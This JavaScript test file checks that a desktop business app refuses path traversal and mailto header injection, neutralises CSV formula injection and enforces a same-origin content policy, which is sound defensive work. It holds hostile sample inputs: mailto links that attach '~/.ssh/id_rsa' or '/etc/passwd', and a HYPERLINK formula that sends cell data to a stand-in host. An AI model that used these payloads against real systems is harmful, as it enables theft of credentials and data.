// What the pages hand to the rest of the desktop: files and links to the
// system's handlers, spreadsheet exports, and the policy that keeps every
// script, style, image and connection of a page on the program's own origin.
import assert from 'node:assert/strict';
import { mkdir, writeFile } from 'node:fs/promises';
import path from 'node:path';
import { beforeEach, test } from 'node:test';
import { openAsOwner, sql, waitForRecorded } from './registry_support.mjs';
import { openPage } from './support/frame.mjs';
import { frame, page, usePageFrame } from './support/page_frame.mjs';

usePageFrame();

beforeEach(async () => {
  await sql(frame, 'DELETE FROM documents; DELETE FROM companies;');
  await openAsOwner(frame, 'home');
});

async function opened(since) {
  return (await frame.host.record()).filter((entry) => 'open' in entry).slice(since).map((entry) => entry.open);
}

async function openPath(filePath) {
  return page.evaluate((target) => window.shell.opener.openPath(target).catch((error) => `refused: ${error}`), filePath);
}

async function file(filePath, contents = 'x') {
  await mkdir(path.dirname(filePath), { recursive: true });
  await writeFile(filePath, contents);
  return filePath;
}

// Files a document whose path a LAN client set.
async function lanDocument(filePath) {
  await sql(frame, `INSERT INTO documents (category_id, title, file_name, file_path, path_set_at_desktop, created_by)
    VALUES (1, 'Dalla rete', 'x', '${filePath.replaceAll("'", "''")}', 0, 1)`);
  return Number(await sql(frame, 'SELECT MAX(id) FROM documents'));
}

test('a picked file reaches the system as exactly that file', async () => {
  const picked = await file(path.join(frame.host.dataDir + '-files', 'verbale 3 ?#%41.pdf'));
  const before = (await opened(0)).length;
  assert.equal(await openPath(picked), null);
  assert.deepEqual(await opened(before), [`file://${frame.host.dataDir}-files/verbale%203%20%3F%23%2541.pdf`]);
});

test('a path a LAN client set opens only inside the archive, and never with a program', async () => {
  const archive = path.join(frame.host.dataDir, 'documents');
  const outside = await file(path.join(frame.host.dataDir + '-outside', 'x.jar'));
  await file(path.join(frame.host.dataDir + '-outside', 'scheda.pdf'));
  // "%2e%2e" is a folder name to the file system, but ".." to a URI reader.
  const dotted = path.join(archive, '%2e%2e', '%2e%2e', path.basename(path.dirname(outside)), 'x.jar');
  const dottedId = await lanDocument(dotted);
  const elsewhere = path.join(path.dirname(outside), 'scheda.pdf');
  await lanDocument(elsewhere);
  await file(path.join(archive, 'doc_1.desktop'), '[Desktop Entry]\nExec=true\n');
  await file(path.join(archive, 'doc_2.pdf'));
  const before = (await opened(0)).length;

  const reachable = await page.evaluate((id) => window.shell.invoke('get_document_open_path', { documentId: id }), dottedId);
  assert.equal(await openPath(reachable), null);
  assert.equal(await openPath(elsewhere), `refused: Not allowed to open path ${elsewhere}`);
  assert.equal(await openPath(path.join(archive, 'doc_1.desktop')), null);
  assert.equal(await openPath(path.join(archive, 'doc_2.pdf')), null);
  assert.deepEqual(await opened(before), [
    `file://${archive}/%252e%252e/%252e%252e/${path.basename(path.dirname(outside))}`,
    `file://${archive}`,
    `file://${archive}/doc_2.pdf`,
  ]);
});

test('a LAN client filing the path of a desktop document does not stop the desktop opening it', async () => {
  const picked = await file(path.join(frame.host.dataDir + '-files', 'manuale haccp.pdf'));
  await sql(frame, `INSERT INTO documents (category_id, title, file_name, file_path, path_set_at_desktop, created_by)
    VALUES (1, 'Dal banco', 'x', '${picked}', 1, 1)`);
  const desktopId = Number(await sql(frame, 'SELECT MAX(id) FROM documents'));
  const lanId = await lanDocument(picked);
  const before = (await opened(0)).length;

  const outcome = await page.evaluate(async (ids) => {
    const pathOf = (id) => window.shell.invoke('get_document_open_path', { documentId: id }).catch((error) => `refused: ${error}`);
    const desktopPath = await pathOf(ids[0]);
    return { lan: await pathOf(ids[1]), opened: await window.shell.opener.openPath(desktopPath).catch((error) => `refused: ${error}`) };
  }, [desktopId, lanId]);
  assert.match(outcome.lan, /^refused: /);
  assert.equal(outcome.opened, null);
  assert.deepEqual(await opened(before), [`file://${frame.host.dataDir}-files/manuale%20haccp.pdf`]);
});

test('a company e-mail set over the LAN cannot add headers to the mail', async () => {
  const hostile = 'a@b.it?attach=/home/user/.ssh/id_rsa&cc=spia@example.com';
  await sql(frame, `INSERT INTO companies (company_type, legal_name, email, created_by) VALUES ('customer', 'Bar', '${hostile}', 1)`);
  await openPage(page, 'customers');
  await page.click('[data-divToShow="listCustomer"]');
  const link = page.locator('#allCustomersTableBody a[href^="mailto:"]');
  assert.equal(await link.getAttribute('href'), 'mailto:' + encodeURIComponent(hostile));
  const before = (await opened(0)).length;
  await link.click({ modifiers: ['Control'] });
  await waitForRecorded(frame, (entry) => 'open' in entry, before);

  const outcome = await page.evaluate(async () => ({
    attach: await window.shell.opener.openUrl('mailto:a@b.it?attach=/etc/passwd&cc=x@y.it').catch((error) => error),
    cc: await window.shell.opener.openUrl('mailto:a@b.it?subject=x&CC=x@y.it').catch((error) => error),
    built: await window.shell.opener.openUrl('mailto:beta%40example.com?subject=Richiamo%20L1&body=x'),
  }));
  assert.deepEqual(outcome, {
    attach: 'Not allowed to open url mailto:a@b.it?attach=/etc/passwd&cc=x@y.it',
    cc: 'Not allowed to open url mailto:a@b.it?subject=x&CC=x@y.it',
    built: null,
  });
  assert.deepEqual(await opened(before), [
    'mailto:' + encodeURIComponent(hostile),
    'mailto:beta%40example.com?subject=Richiamo%20L1&body=x',
  ]);
});

// Reads CSV text as a spreadsheet does when told to split on `separator`: a
// quote opens a quoted field only at the start of a field, elsewhere it is a
// plain character; after a closing quote the rest up to the separator joins
// the field; a line break outside quotes ends the row.
function spreadsheetRows(text, separator) {
  const rows = [[]];
  let field = '';
  let quoted = false;
  let atFieldStart = true;
  for (let i = 0; i < text.length; i += 1) {
    const c = text[i];
    if (quoted) {
      if (c === '"' && text[i + 1] === '"') { field += '"'; i += 1; } else if (c === '"') quoted = false; else field += c;
    } else if (c === '"' && atFieldStart) {
      quoted = true;
    } else if (c === separator || c === '\n' || c === '\r') {
      rows.at(-1).push(field);
      field = '';
      if (c !== separator) {
        if (c === '\r' && text[i + 1] === '\n') i += 1;
        rows.push([]);
      }
      atFieldStart = true;
      continue;
    } else {
      field += c;
    }
    atFieldStart = false;
  }
  if (field !== '' || rows.at(-1).length) rows.at(-1).push(field);
  return rows.filter((row) => row.length);
}

// A cell a spreadsheet runs: its first character after blanks, quotes, tabs
// and returns is a formula sign, unless the whole cell is a number.
const isFormula = (cell) => /^[ "\t\r\n]*[=+\-@\uFF1D\uFF0B\uFF0D\uFF20]/.test(cell) && !/^-?\d+(\.\d+)?$/.test(cell);

test('no stored text becomes a formula, whichever separator the spreadsheet splits on', async () => {
  // Each stored text, and the cell it makes when the file is split on commas.
  const cases = [
    ['=HYPERLINK("http://x.example/?"&A1,"apri")', '\'=HYPERLINK("http://x.example/?"&A1,"apri")'],
    ['+39 041 000', "'+39 041 000"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\uFF1D1+1', "'\uFF1D1+1"],
    ['  "=1+1', '  \'"=1+1'],
    [' =1+1', " '=1+1"],
    ['x =1+1', "x '=1+1"],
    ['a|=1+1', "a|'=1+1"],
    ['a==-b', "a='='-b"],
    ["'=1", "''=1"],
    ['\t=1+1', "\t'=1+1"],
    ['\r\n-1+1', "\r\n'-1+1"],
    ['x;=COLLEGAMENTO.IPERTESTUALE("http://x.example")', 'x;\'=COLLEGAMENTO.IPERTESTUALE("http://x.example")'],
    ['Rossi;Bianchi', 'Rossi;Bianchi'],
    ['a\tb', 'a\tb'],
    ['Molino, Rossi', 'Molino, Rossi'],
    ['Caffè "Il Molo"', 'Caffè "Il Molo"'],
    ['Via Roma 1 - piano 2', "Via Roma 1 '- piano 2"],
    ['mario@molo.it', 'mario@molo.it'],
  ];
  const records = cases.flatMap(([stored]) => [{ name: 'n', note: stored }, { name: stored, note: 'n' }]);
  records.push({ name: 'n', note: -5 });
  const csv = await page.evaluate(async (rows) => {
    const { csvText } = await import('/scripts/csv.js');
    return csvText(['name', 'note'], rows);
  }, records);

  assert.deepEqual(spreadsheetRows(csv, ','), [['name', 'note'],
    ...cases.flatMap(([, cell]) => [['n', cell], [cell, 'n']]), ['n', '-5']]);
  // Read back as the company import reads it, every text is as stored.
  const back = await page.evaluate(async (text) => {
    const { csvRecords, restored } = await import('/scripts/csv.js');
    return csvRecords(text.trim()).map((fields) => fields.map((field) => (field === null ? null : restored(field))));
  }, csv);
  assert.deepEqual(back, [['name', 'note'], ...records.map((record) => [record.name, String(record.note)])]);
  // The separators LibreOffice's import dialog offers, "other" as "|".
  for (const separator of [',', ';', '\t', ' ', '|']) {
    const formulas = spreadsheetRows(csv, separator).flat().filter(isFormula);
    assert.deepEqual(formulas, [], `split on ${JSON.stringify(separator)}`);
  }
});

test('pages take scripts, images and connections from the program only', async () => {
  const policy = await page.evaluate(async () => (await fetch('/scripts/csv.js')).headers.get('content-security-policy'));
  assert.match(policy ?? '', /^default-src 'self'; script-src 'self';/);

  const blocked = await page.evaluate(async () => {
    const violations = [];
    document.addEventListener('securitypolicyviolation', (event) => violations.push(event.blockedURI));
    const image = document.createElement('img');
    image.src = 'http://198.51.100.7/pixel.png';
    document.body.append(image);
    const script = document.createElement('script');
    script.src = 'http://198.51.100.7/tool.js';
    document.head.append(script);
    const fetched = await fetch('http://198.51.100.7/data').then(() => 'fetched', () => 'refused');
    await new Promise((resolve) => setTimeout(resolve, 300));
    return { violations: [...new Set(violations)].sort(), fetched };
  });
  assert.deepEqual(blocked, {
    violations: ['http://198.51.100.7/data', 'http://198.51.100.7/pixel.png', 'http://198.51.100.7/tool.js'],
    fetched: 'refused',
  });
  // The page's own modules, styles and fonts still load under the policy.
  assert.equal(await page.evaluate(() => typeof window.openPage), 'function');
});
